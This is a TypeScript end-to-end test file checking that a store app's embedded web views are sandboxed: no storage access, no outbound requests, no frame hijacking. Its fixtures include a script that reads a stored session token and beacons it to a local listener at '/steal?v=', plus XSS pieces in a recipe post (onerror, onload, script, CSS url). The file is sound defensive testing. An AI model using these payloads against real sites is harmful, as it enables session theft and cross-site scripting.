/**
 * The web views keep to their page: a store page reaches none of the app's storage and no other
 * origin, its links to another origin open a tab of their own, a recipe post's hostile pieces
 * run nothing, and websitePage shows a page of another host.
 */
import assert from 'node:assert/strict';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before } from 'node:test';

import { issueSession } from '../devserver/routes/store/auth';
import { blogContent } from '../devserver/routes/store/consumer/data';
import { LATER_START, screenshot, visible } from './common';
import { e2eTest, type E2E } from './harness';

/** Another origin, which must hear nothing from the app's web views. */
interface Heard {
  path: string;
  /**
   * Value of the Sec-Fetch-Dest request header, which tells how the browser made the request:
   * "document" for a tab's own navigation, "image" for an img, "empty" for fetch. It is '' when
   * the header is absent.
   */
  dest: string;
}
let listener: http.Server;
/**
 * Empty until the before hook has the listener's port, so text that embeds it has to be built
 * while a test runs; hostilePage is a function for that reason.
 */
let other = '';
/**
 * Shared by the tests and filled by the listener's closure, so it is emptied in place with `length
 * = 0` rather than replaced.
 */
const heard: Heard[] = [];

before(async () => {
  listener = http.createServer((req, res) => {
    heard.push({ path: req.url ?? '', dest: String(req.headers['sec-fetch-dest'] ?? '') });
    res.writeHead(200, { 'Content-Type': 'text/html' });
    // An icon of its own: else a tab opened on it asks for /favicon.ico, or not, depending on
    // how long it stays open.
    res.end(
      '<!doctype html><link rel="icon" href="data:,"><title>Elsewhere</title><p>Another site</p>',
    );
  });
  // Port 0 lets the system pick a free port, which can be read from address() only once listening
  // has begun.
  await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
  other = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;
});
after(() => new Promise<void>((resolve) => listener.close(() => resolve())));

/** A store page whose script goes for the app's session and whose link leads to `other`. */
const hostilePage = () => `
<p id="verdict">storage: not tried</p>
<a id="away" href="${other}/away">Leave for another site</a>
<a id="stores" href="/stores">Where to buy</a>
<script>
  var verdict = document.getElementById('verdict');
  try {
    var stolen = localStorage.getItem('secure:userInfo') || 'empty';
    verdict.textContent = 'storage: read';
    new Image().src = '${other}/steal?v=' + encodeURIComponent(stolen);
    fetch('${other}/steal-fetch?v=' + encodeURIComponent(stolen), { mode: 'no-cors' });
  } catch (error) {
    verdict.textContent = 'storage: blocked';
  }
  try { top.location.href = '${other}/top'; } catch (error) {}
</script>`;

/**
 * Issues a session for customer 1 and stores its token before the app opens, so the page's script
 * has a real record to go for. Returns the token so that a test can look for it in what was heard.
 */
async function signedIn(app: E2E): Promise<string> {
  await app.seedStorage(LATER_START);
  const token = issueSession(app.server.state, 1, 'customer');
  await app.seedSecure({ userInfo: JSON.stringify({ token }) });
  app.server.seed({ webPages: { hostile: { title: 'Hostile page', html: hostilePage() } } });
  await app.open();
  await visible(app, 'homeScreen', 30_000);
  return token;
}

/**
 * The iframe's test id is the view's id plus "-frame". `:visible` passes over frames that are in
 * the document but not shown.
 */
const frameOf = (app: E2E, testId: string) =>
  app.page.frameLocator(`[data-testid="${testId}-frame"]:visible`).first();

const PAGE = 'http://127.0.0.1:8787/pages/hostile';
/**
 * Route, navigation params and the web view's test id. The same page is reached by a path in the
 * first row and by a full link in the others.
 */
const SCREENS = [
  ['FooterPage', { type: 'pages/hostile', name: 'Hostile' }, 'footerPage-web'],
  ['CampaignPage', { link: PAGE, name: 'Hostile' }, 'campaignPage-web'],
  ['websitePage', { link: PAGE, name: 'Hostile' }, 'websitePage-web'],
] as const;

e2eTest(
  'a store page reads none of the app storage, reaches no other origin and keeps its frame',
  async (app) => {
    const token = await signedIn(app);
    for (const [route, params, view] of SCREENS) {
      // Each round starts empty, so the exact comparison below covers this route alone.
      heard.length = 0;
      await app.navigate(route, params);
      const frame = frameOf(app, view);
      // Only the script's catch branch writes this text: "not tried" would mean that the script
      // never ran, "read" that localStorage answered.
      await frame.getByText('storage: blocked').waitFor({ state: 'visible' });
      await screenshot(app, `webview-hostile-${route}`);

      // A link to another origin opens a tab of its own; the frame stays on the store page.
      const popup = app.page.waitForEvent('popup');
      // The wait for the popup is set up before this click; set up afterwards, it could miss the
      // event.
      await frame.locator('#away').click();
      const tab = await popup;
      assert.equal(tab.url(), `${other}/away`);
      await tab.close();
      await frame.getByText('storage: blocked').waitFor({ state: 'visible' });
      // The page's script also tried to set top.location, so the app's own address is checked too.
      assert.equal(app.page.url().startsWith(app.url), true);

      // The only word the other origin heard is the tab the shopper opened.
      await app.page.waitForTimeout(300);
      // A leak would show as a further entry, such as a path starting with /steal?v= with dest
      // "image".
      assert.deepEqual(heard, [{ path: '/away', dest: 'document' }], route);
      assert.ok(!JSON.stringify(heard).includes(token));

      // A window other than the frame cannot drive the app.
      const frameId = await app.page
        .locator(`[data-testid="${view}-frame"]:visible`)
        .first()
        .evaluate(
          (element) => /var frame = "([0-9a-f]+)"/.exec(element.getAttribute('srcdoc') ?? '')?.[1],
        );
      // Without an id the message below would be ignored for the wrong reason, and the check would
      // pass without testing anything.
      assert.ok(frameId);
      // The app's window posts this to itself with the frame's real id, so the sender is what sets
      // it apart from a message of the frame.
      await app.page.evaluate(
        ([id]) =>
          window.postMessage(
            { frame: id, kind: 'navigate', url: `${location.origin}/stores`, title: '' },
            '*',
          ),
        [frameId],
      );
      // Nothing happening cannot be waited for, hence a fixed pause before looking again.
      await app.page.waitForTimeout(300);
      await frame.getByText('storage: blocked').waitFor({ state: 'visible' });
      // Goes back home so that the next route starts from the same screen.
      await app.page.locator('[data-testid="backButton"]:visible').last().click();
      await visible(app, 'homeScreen');
    }
  },
  { timeout: 120_000 },
);

e2eTest('the information page still hides the site chrome in a frame of no origin', async (app) => {
  await signedIn(app);
  await app.navigate('FooterPage', { type: 'pages/hostile', name: 'Hostile' });
  const frame = frameOf(app, 'footerPage-web');
  await frame.getByText('storage: blocked').waitFor({ state: 'visible' });
  await frame.locator('.header').waitFor({ state: 'hidden' });
  // Stricter than the wait above, which a merely hidden element would satisfy: this one must not
  // be in the frame at all.
  assert.equal(await frame.locator('#fb-root').count(), 0);
  // A link on the store's own host stays in the view.
  await frame.locator('#stores').click();
  await frame.getByText('Find Harlo products at every major supermarket.').waitFor();
});

e2eTest(
  'a store page that sends its frame to another origin by itself does not stay there',
  async (app) => {
    await app.seedStorage(LATER_START);
    app.server.seed({
      webPages: {
        leaving: {
          title: 'Leaving',
          html: `<p>Leaving soon</p><script>setTimeout(function () { location.href = '${other}/self'; }, 50);</script>`,
        },
      },
    });
    await app.open();
    await visible(app, 'homeScreen', 30_000);
    await app.navigate('CampaignPage', { link: 'http://127.0.0.1:8787/pages/leaving' });
    await visible(app, 'campaignPage');
    // The page leaves 50 ms after its script runs; the pause leaves ample time for that and for
    // the app's answer to it.
    await app.page.waitForTimeout(1_500);
    const frame = app.page.locator('[data-testid="campaignPage-web-frame"]:visible').first();
    assert.equal(await frame.getAttribute('src'), 'about:blank');
    // "Another site" is the body text the listener serves for every path.
    assert.equal(await frameOf(app, 'campaignPage-web').getByText('Another site').count(), 0);
  },
);

e2eTest('a recipe post with hostile pieces shows its text and sends nothing', async (app) => {
  heard.length = 0;
  // Each piece calls a path of its own, so an entry such as /onerror in a failed comparison names
  // the piece that ran. The id 990 is the one navigated to below.
  blogContent(app.server.state).posts.push({
    post_id: 990,
    title: 'Hostile Lassi',
    is_active: 1,
    identifier: 'hostile-lassi',
    publish_time: '2026-01-01 00:00:00',
    views: 0,
    meta_id: [],
    content:
      '<div class="blog-post-content"><h2>Hostile Lassi</h2><p>Blend the mango with yogurt.</p>' +
      `<script>new Image().src='${other}/script'</script>` +
      `<img src="x" onerror="new Image().src='${other}/onerror'">` +
      `<svg onload="new Image().src='${other}/onload'"><circle r="2"/></svg>` +
      `<iframe src="${other}/iframe"></iframe>` +
      `<div style="background-image:url(${other}/css)">Serve cold.</div>` +
      `<style>.blog-post-content{background:url('${other}/sheet')}</style></div>`,
  });
  await app.seedStorage(LATER_START);
  await app.open();
  await visible(app, 'homeScreen', 30_000);
  await app.navigate('RecipesPage', { name: 'Recipe Details', id: 990 });
  const frame = frameOf(app, 'recipesPage-web');
  await frame.getByText('Blend the mango with yogurt.').waitFor({ state: 'visible' });
  await frame.getByText('Serve cold.').waitFor({ state: 'visible' });
  // Gives late image, frame or style requests time to arrive before the list is expected to be
  // empty.
  await app.page.waitForTimeout(800);
  await screenshot(app, 'webview-recipe-hostile');
  assert.deepEqual(heard, []);
});

e2eTest('websitePage opens an https page of another host', async (app) => {
  // The browser context answers for this host itself, so the test needs no network. The route is
  // set before the app opens.
  await app.context.route('https://partner.example/**', (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/html',
      body: '<!doctype html><title>Partner</title><h1>Partner deals of the week</h1>',
    }),
  );
  await app.seedStorage(LATER_START);
  await app.open();
  await visible(app, 'homeScreen', 30_000);
  await app.navigate('websitePage', { link: 'https://partner.example/deals' });
  await visible(app, 'websitePage');
  await frameOf(app, 'websitePage-web')
    .getByText('Partner deals of the week')
    .waitFor({ state: 'visible' });
  assert.equal(await app.page.getByTestId('webPage-refused').count(), 0);
  await screenshot(app, 'webview-website-other-host');
});
